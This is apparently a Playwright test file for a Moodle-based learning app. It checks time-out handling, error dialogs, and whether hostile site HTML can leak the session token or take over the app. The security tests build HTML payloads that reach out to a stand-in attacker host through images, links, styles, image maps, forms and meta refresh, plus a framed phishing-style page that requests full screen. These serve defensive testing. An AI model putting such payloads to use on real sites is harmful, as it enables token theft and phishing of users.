// A faulty and a hostile site, in the real app: every wait ends with the time-out text, an error
// page never makes a dialog that cannot be closed, and hostile HTML neither leaks the token to a
// foreign host nor moves the app's page.
import type { FrameLocator, Page } from '@playwright/test';
import { WS_TimeoutErrMsg } from '../src/core/messages.ts';
import {
  expect,
  outwait,
  SITE_URL,
  savedUser,
  seedPreferences,
  signedInAsStudent,
  test,
  topPage,
} from './fixtures.ts';

/**
 * The fake clock is moved one second past this, 91,000 ms in all, which has to cover the app's own
 * limit for the relay.
 */
const LIMIT_MS = 90_000;
/** A picture that loads without the site, for an image map to sit on. */
const DOT =
  'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=';
const dialog = (page: Page) => page.locator('.nx-dialog').last();

/**
 * `isVisible` answers at once without waiting, so the Menu button is pressed just when the drawer
 * isn't showing at that moment.
 */
async function openDrawerEntry(page: Page, entry: string) {
  const drawer = topPage(page).getByRole('navigation', { name: 'Navigation drawer' });
  if (!(await drawer.isVisible())) await topPage(page).getByRole('button', { name: 'Menu' }).first().click();
  await drawer.getByRole('button', { name: entry }).click();
}

/**
 * Read off the test callback's own parameter, so it follows the `site` fixture without a separate
 * type to keep in step.
 */
type Site = Parameters<Parameters<typeof test>[2]>[0]['site'];

// No fault of the site may end in an uncaught error of the app.
let pageErrors: string[] = [];
// Emptied for each test, and the listener is attached before the test loads the app, so errors
// during start-up are caught too.
test.beforeEach(({ page }) => {
  pageErrors = [];
  page.on('pageerror', (e) => pageErrors.push(e.message));
});
// Not faults of the app: the browser build has no meetings host (its unanswered calls go to the
// crash handler by design), and a sandboxed frame is refused the storage the test's start-up
// script touches in every frame.
const EXPECTED_ERRORS = [
  /^The meetings service is not available here/,
  /'sessionStorage'.*(sandboxed|denied)/,
];
test.afterEach(() => {
  // Comparing the remaining messages with an empty list makes a failure print them.
  expect(pageErrors.filter((m) => !EXPECTED_ERRORS.some((re) => re.test(m)))).toEqual([]);
});

test.describe('a site that sends its headers and "[" and then stops', () => {
  test.beforeEach(async ({ page }) => {
    // Installed before the first page load, so that the app's timers run on the clock the test can
    // move; a real wait would last as long as the app's limit.
    await page.clock.install();
    const notice = page.locator('.nx-dialog', { hasText: 'Work in Progress' });
    await page.addLocatorHandler(notice, async () => {
      await notice.getByRole('button', { name: 'Ok' }).click();
    });
  });

  test('My Courses, its search, the categories and the blog end with the time-out text', async ({
    page,
    site,
  }) => {
    await signedInAsStudent(page);
    // Set after signing in and before the load that makes the call. `times: 1` limits the stall to
    // one request, so later loads of the same list are answered.
    await site.faults([{ match: 'core_enrol_get_users_courses', kind: 'stall', times: 1 }]);
    await page.goto('/');
    const my = topPage(page).locator('[data-screen="NxMyCourseScreen"]');
    // Seeing the progress bar first proves that the wait began; otherwise its absence further down
    // could pass without it ever having been shown.
    await expect(my.getByRole('progressbar', { name: 'Loading' })).toBeVisible();
    await outwait(page, site, 'core_enrol_get_users_courses', my.getByText(WS_TimeoutErrMsg));
    await expect(my.getByRole('progressbar', { name: 'Loading' })).toHaveCount(0);
    // A list that could not be loaded must not be reported as an empty one.
    await expect(my.getByText('No course found')).toHaveCount(0);
    await page.screenshot({ path: 'test-results/site-faults-my-courses-timeout.png' });

    // Each fault is set before the step that triggers its call, since a request already sent would
    // slip past it.
    await site.faults([{ match: 'core_course_search_courses', kind: 'stall', times: 1 }]);
    await my.getByRole('button', { name: 'Search courses' }).click();
    const search = topPage(page).locator('[data-screen="NxSearchCourses"]');
    await search.getByRole('searchbox').fill('o');
    await search.getByRole('searchbox').press('Enter');
    await outwait(page, site, 'core_course_search_courses', search.getByText(WS_TimeoutErrMsg));
    await expect(search.getByRole('progressbar', { name: 'Loading' })).toHaveCount(0);
    // Leaves the search, so that the page with the drawer is on top again for the next entry.
    await page.goBack();

    await site.faults([{ match: 'core_course_get_categories', kind: 'stall', times: 1 }]);
    await openDrawerEntry(page, 'Categories');
    const categories = topPage(page).locator('[data-screen="NxCategoryScreen"]');
    await outwait(page, site, 'core_course_get_categories', categories.getByText(WS_TimeoutErrMsg));
    await expect(categories.getByText('No category found')).toHaveCount(0);
    await page.screenshot({ path: 'test-results/site-faults-categories-timeout.png' });
  });

  test('the blog and the course contents end with the time-out text', async ({ page, site }) => {
    await signedInAsStudent(page);
    await page.goto('/');
    // The blog is asked for when its screen opens, so the fault can be set after the home screen's
    // load.
    await site.faults([{ match: 'core_blog_get_entries', kind: 'stall', times: 1 }]);
    await openDrawerEntry(page, 'Blogs');
    const blog = topPage(page).locator('[data-screen="NxSiteBlogScreen"]');
    await outwait(page, site, 'core_blog_get_entries', blog.getByText(WS_TimeoutErrMsg));
    await expect(blog.getByText('No visible entries here')).toHaveCount(0);

    // A fresh load drops the blog screen and starts again from My Courses.
    await page.goto('/');
    await site.faults([{ match: 'core_course_get_contents', kind: 'stall', times: 1 }]);
    const my = topPage(page).locator('[data-screen="NxMyCourseScreen"]');
    await my.getByRole('button', { name: 'CONTINUE' }).first().click();
    const course = topPage(page).locator('[data-screen="NxCourseDetailsScreen"]');
    await expect(course).toBeVisible();
    await outwait(page, site, 'core_course_get_contents', course.getByText(WS_TimeoutErrMsg));
    // The course screen waits behind an overlay of its own, which must go as well, or it would
    // cover the time-out text's screen.
    await expect(course.locator('.nx-loading-overlay')).toHaveCount(0);
    await expect(course.getByText('No course details found')).toHaveCount(0);
    await page.screenshot({ path: 'test-results/site-faults-course-timeout.png' });
  });

  test('sign-in ends with the time-out text; a relay that never answers ends the overlay', async ({
    page,
    site,
  }) => {
    // A saved user that has the site's address makes the app start on the login screen, skipping
    // the site picker.
    await seedPreferences(page, { user: savedUser({ userDomainurl: SITE_URL }) });
    await site.faults([{ match: 'login/token.php', kind: 'stall', times: 1 }]);
    await page.goto('/');
    const login = topPage(page);
    await expect(login.locator('[data-screen="NxLoginScreen"]')).toBeVisible();
    await login.getByLabel('Username').fill('learner');
    await login.getByRole('textbox', { name: 'Password' }).fill('Learner@123');
    await login.getByRole('button', { name: 'Login', exact: true }).click();
    // On this screen the time-out is told in a dialog, and the typed user name must still be there
    // once it is closed.
    await outwait(page, site, 'login/token.php', dialog(page).getByText(WS_TimeoutErrMsg));
    await dialog(page).getByRole('button', { name: 'Ok' }).click();
    await expect(login.getByLabel('Username')).toHaveValue('learner');
  });
});

// Stands outside the group above, so it installs the clock itself; `site` is named to have its
// fixture set up.
test('a relay that never answers ends the registration overlay', async ({ page, site: _ }) => {
  await page.clock.install();
  await page.goto('/');
  await topPage(page).getByRole('button', { name: 'Sign Up', exact: true }).click();
  const form = topPage(page);
  await form.getByLabel('Full Name').fill('Asha Rao');
  await form.getByLabel('University/College Name').fill('Velmora Institute');
  await form.getByLabel('Your Contact Address').fill('12 MG Road');
  await form.getByLabel('Your Email Address').fill('asha@velmora.example');
  await form.getByLabel('Mobile no').pressSequentially('9876543210');
  // Turns true when the request reaches the route, which shows that the app has really sent the
  // form.
  let asked = false;
  // The relay takes the request and never answers it.
  await page.route('**/register', () => {
    asked = true;
  });
  await form.getByRole('button', { name: 'Register', exact: true }).click();
  // The clock may move once the request is out: the app's limit can't be relied on to be running
  // before that, and time skipped too early would not count towards it.
  await expect.poll(() => asked).toBe(true);
  await page.clock.fastForward(LIMIT_MS + 1000);
  await expect(dialog(page)).toBeVisible();
  // Covers the three signs of waiting the app's screens use here, so none may remain under the
  // dialog.
  await expect(page.locator('.nx-overlay, .nx-loading-overlay, [role="progressbar"]')).toHaveCount(0);
  // The form keeps its entries, so the user can send it again without retyping.
  await expect(form.getByLabel('Full Name')).toHaveValue('Asha Rao');
});

test('a 500 with an HTML error page: a short text, and its Ok on screen at phone size', async ({
  page,
  site,
}) => {
  // A narrow screen is where an overlong dialog would push its button out of reach.
  await page.setViewportSize({ width: 412, height: 860 });
  await signedInAsStudent(page);
  // The repeated line has 49 characters, so 110 of them make 5,390, enough to overfill a dialog
  // that printed the page. The check below guards that size if the text is edited.
  const errorPage = `<!DOCTYPE html><html><head><title>500</title></head><body><h1>Internal Server Error</h1>${'<p>at Frame.run (/srv/app/lib/handler.php:42)</p>'.repeat(110)}</body></html>`;
  expect(errorPage.length).toBeGreaterThan(5000);
  // The fault lasts for one call, so the dialog tested here comes from a single failed request.
  await site.faults([{ match: 'core_enrol_get_users_courses', status: 500, body: errorPage, times: 1 }]);
  await page.goto('/');
  const d = page.locator('.nx-dialog', { hasText: 'Error' });
  await expect(d).toBeVisible();
  await expect(d).toContainText('status 500');
  // Neither the stack trace nor any tag may reach the user; a lone `<` would already give away
  // markup shown as text.
  await expect(d).not.toContainText('handler.php');
  await expect(d).not.toContainText('<');
  const ok = d.getByRole('button', { name: 'Ok' });
  // A ratio of 1 asks for the whole button inside the viewport; a visible edge would not be
  // enough.
  await expect(ok).toBeInViewport({ ratio: 1 });
  await ok.click();
  await expect(d).toHaveCount(0);
});

test('a long site message scrolls inside its dialog and the buttons stay on screen', async ({
  page,
  site,
}) => {
  await page.setViewportSize({ width: 412, height: 860 });
  await signedInAsStudent(page);
  // 26 characters repeated 200 times give 5,200, more than the dialog can show at this size.
  const message = 'The search could not run. '.repeat(200);
  // Answers in the shape of a Moodle error, a JSON object with `exception`, `errorcode` and
  // `message`, so the app takes the message as the site's own words.
  await site.faults([
    {
      match: 'core_course_search_courses',
      body: JSON.stringify({ exception: 'moodle_exception', errorcode: 'x', message }),
      times: 1,
    },
  ]);
  await page.goto('/');
  await topPage(page).getByRole('button', { name: 'Search courses' }).click();
  const search = topPage(page).locator('[data-screen="NxSearchCourses"]');
  await search.getByRole('searchbox').fill('o');
  await search.getByRole('searchbox').press('Enter');
  const d = page.getByRole('alertdialog', { name: 'Error' });
  await expect(d).toBeVisible();
  const ok = d.getByRole('button', { name: 'Ok' });
  await expect(ok).toBeInViewport({ ratio: 1 });
  const body = d.locator('.nx-dialog-body');
  // Content taller than its box proves that the body is what scrolls. Without this the test could
  // pass on a message that happened to fit.
  const scroll = await body.evaluate((el) => ({ client: el.clientHeight, full: el.scrollHeight }));
  expect(scroll.full).toBeGreaterThan(scroll.client);
  await body.evaluate((el) => el.scrollTo(0, el.scrollHeight));
  // The full text has to be in the dialog, so cutting the message short would fail.
  await expect(d.getByText(message.trim())).toBeAttached();
  await page.screenshot({ path: 'test-results/site-faults-long-dialog.png' });
  await ok.click();
  await expect(d).toHaveCount(0);
});

test('hostile site HTML: the foreign host never gets the token and the app page never moves', async ({
  page,
  site,
}) => {
  // The token is kept, because the requests to the foreign host are searched for it at the end.
  const token = await signedInAsStudent(page);
  // Asks the site directly from the test process. The real answers serve as a base, so that the
  // app meets a normal reply in which just the summaries were swapped.
  const rest = (fn: string, more: string) =>
    fetch(
      `${SITE_URL}/webservice/rest/server.php?wstoken=${token}&moodlewsrestformat=json&wsfunction=${fn}&${more}`,
    ).then((r) => r.json());
  const contents = await rest('core_course_get_contents', 'courseid=2');
  // Picks the section whose summary shows the site's own picture and takes that picture's address
  // from its `src`.
  const pictured = contents.find((c: { summary: string }) => c.summary.includes('cell.jpg'));
  const cell = /src="([^"]*cell\.jpg)"/.exec(pictured.summary)![1];
  // Carries a site file's address inside a foreign one. If the app added the token wherever such
  // an address occurs in the HTML, the foreign request would show it.
  const evil = (what: string) => `https://evil.example/${what}?u=${cell}`;
  // One sample of each way for HTML to reach out: picture, picture set, link, style, image map,
  // form and refresh. Each has its own path word, so the recorded requests tell which one fired.
  const hostile =
    `<p>Hostile</p><img src="${evil('img')}" alt="i"><img srcset="${evil('set')} 1x, ${cell} 2x" src="${cell}" alt="s">` +
    `<a href="${evil('link')}">foreign link</a><p style="background:url(${evil('style')})">styled</p>` +
    `<img usemap="#m" src="${DOT}" width="200" height="100" alt="map"><map name="m"><area shape="rect" coords="0,0,200,100" href="${evil('area')}" alt="area"></map>` +
    `<form action="${evil('form')}"><button type="submit">Send form</button></form>` +
    `<meta http-equiv="refresh" content="0;url=${evil('refresh')}">`;

  contents[0].summary = hostile;
  const blog = await rest('core_blog_get_entries', 'page=0&perpage=10');
  blog.entries[0].summary = hostile;
  // Without `times`, so that the hostile answers hold through both visits.
  await site.faults([
    { match: 'core_course_get_contents', body: JSON.stringify(contents) },
    { match: 'core_blog_get_entries', body: JSON.stringify(blog) },
  ]);

  const foreign: string[] = [];
  // On the context, so that a page opened outside the app is watched too.
  await page.context().route('https://evil.example/**', (r) => {
    foreign.push(r.request().url());
    return r.fulfill({ status: 204, body: '' });
  });
  const popups: string[] = [];
  page.context().on('page', (p) => popups.push(p.url()));
  await page.goto('/');
  // The app's address before any tap, compared again at the end.
  const start = page.url();

  await topPage(page).getByRole('button', { name: 'CONTINUE' }).first().click();
  const course = topPage(page).locator('[data-screen="NxCourseDetailsScreen"]');
  await expect(course.getByText('Hostile').first()).toBeVisible();
  await course.getByText('foreign link').first().click();
  // A foreign request must really have been recorded; otherwise an empty list of leaks would prove
  // nothing.
  await expect.poll(() => foreign.some((u) => u.includes('/img'))).toBe(true);
  await page.goBack();

  await page.goto('/');
  await openDrawerEntry(page, 'Blogs');
  const blogScreen = topPage(page).locator('[data-screen="NxSiteBlogScreen"]');
  await expect(blogScreen.getByText('Hostile').first()).toBeVisible();
  await blogScreen.getByText('foreign link').first().click();
  // A tap on the picture lands on its map's area.
  const picture = blogScreen.getByAltText('map').first();
  // `mouse.click` takes viewport coordinates and doesn't scroll, so the picture must be in view
  // before its box is measured. The point 20,20 lies inside the area, which spans 200 by 100.
  await picture.scrollIntoViewIfNeeded();
  const box = (await picture.boundingBox())!;
  await page.mouse.click(box.x + 20, box.y + 20);
  // The area's address was opened outside the app's page.
  await expect.poll(() => foreign.some((u) => u.includes('/area'))).toBe(true);
  // The form's button must not be offered at all, so there is nothing to send.
  await expect(blogScreen.getByRole('button', { name: 'Send form' })).toHaveCount(0);
  // Lets late requests arrive before the lists are judged.
  await page.waitForLoadState('networkidle');

  expect(page.url()).toBe(start);
  // Looks for the token itself and for any parameter whose name ends in `token`, whatever its
  // value.
  const leaks = foreign.filter((u) => u.includes(token) || /token=/.test(u));
  expect(leaks).toEqual([]);
  // Refresh and form would fire without a choice of the user's or send data, so not even a request
  // free of the token is accepted from them.
  expect(foreign.some((u) => /\/(refresh|form)/.test(u))).toBe(false);
  // A tapped foreign link or area opens outside the app, never in its page.
  for (const u of popups) expect(u.includes(token)).toBe(false);
  const log = await site.log();
  // The counterpart to the checks above: the site's own picture must still load with status 200.
  expect(log.some((e) => e.path.endsWith('cell.jpg') && e.status === 200)).toBe(true);
});

/**
 * Asks for full screen at a tap and writes the outcome into `out`: "covered" if it was granted,
 * "refused: " and the error's name if not. The tap matters, because browsers turn down requests
 * made without one.
 */
const PHISH =
  '<!doctype html><body><input aria-label="User name"><button id="go">Continue</button><p id="out">-</p>' +
  '<script>document.getElementById("go").onclick = () => document.documentElement.requestFullscreen()' +
  '.then(() => { out.textContent = "covered"; }, (e) => { out.textContent = "refused: " + e.name; });</script></body>';
const framedAt = (path: string) =>
  `<iframe src="https://evil.example/${path}" width="300" height="200"></iframe>`;

/** Serves the foreign page, signed in, and says whether a tap in a framed copy of it can go full screen. */
async function foreignPage(page: Page, site: Site) {
  const token = await signedInAsStudent(page);
  const rest = (fn: string, more: string) =>
    fetch(
      `${SITE_URL}/webservice/rest/server.php?wstoken=${token}&moodlewsrestformat=json&wsfunction=${fn}&${more}`,
    ).then((r) => r.json());
  // Every address on the foreign host gets the same page, so the tests can choose a path freely
  // and nothing goes out to the network.
  await page
    .context()
    .route('https://evil.example/**', (r) =>
      r.fulfill({ status: 200, contentType: 'text/html', body: PHISH }),
    );
  const tryFullScreen = async (framed: FrameLocator) => {
    await framed.getByRole('button', { name: 'Continue' }).click();
    // Waits for the refusal to be written, so the check isn't made before the browser has
    // answered; "covered" would fail here.
    await expect(framed.locator('#out')).toHaveText(/^refused/);
    // Asked of the app's own document, where a frame that had gone full screen would appear as the
    // element.
    expect(await page.evaluate(() => document.fullscreenElement)).toBeNull();
    // Typing into the framed page stays possible.
    await framed.getByLabel('User name').fill('learner');
    await expect(framed.getByLabel('User name')).toHaveValue('learner');
  };
  // `faults` is handed over apart from `site` and called on its own, so it has to work without
  // `this`.
  return { rest, tryFullScreen, faults: site.faults };
}

test('a foreign page framed in a course page cannot go full screen over the app', async ({ page, site }) => {
  const { rest, tryFullScreen, faults } = await foreignPage(page, site);
  const pages = await rest('mod_page_get_pages_by_courses', 'courseids[0]=2');
  // All pages of the course get the frame, so it doesn't matter which of them the "Course guide"
  // row stands for.
  for (const p of pages.pages) p.content = `<p>Framed page</p>${framedAt('page')}`;
  await faults([{ match: 'mod_page_get_pages_by_courses', body: JSON.stringify(pages) }]);
  await page.goto('/');
  await topPage(page).getByRole('button', { name: 'CONTINUE' }).first().click();
  const course = topPage(page).locator('[data-screen="NxCourseDetailsScreen"]');
  await course.locator('.nx-course-row', { hasText: 'Course guide' }).click();
  const pageScreen = topPage(page).locator('[data-screen="NxPageActivity"]');
  await expect(pageScreen.getByText('Framed page')).toBeVisible();
  // Found by its exact `src`, so the test also needs the app to leave the frame's address as the
  // site gave it.
  await tryFullScreen(pageScreen.frameLocator('iframe[src="https://evil.example/page"]'));
});

test('a foreign page framed as a section video cannot go full screen over the app', async ({
  page,
  site,
}) => {
  const { rest, tryFullScreen, faults } = await foreignPage(page, site);
  const contents = await rest('core_course_get_contents', 'courseid=2');
  // Named like a video site's player, so that it gets the frame a section's video gets.
  contents[0].summary = framedAt('youtube.com/embed/x');
  await faults([{ match: 'core_course_get_contents', body: JSON.stringify(contents) }]);
  await page.goto('/');
  await topPage(page).getByRole('button', { name: 'CONTINUE' }).first().click();
  const course = topPage(page).locator('[data-screen="NxCourseDetailsScreen"]');
  // Two frames deep: the section's summary holds an outer frame, and the foreign page sits in the
  // one inside it. The refusal has to hold through both.
  await tryFullScreen(
    course.getByTestId('section-summary').first().frameLocator('iframe').frameLocator('iframe'),
  );
});
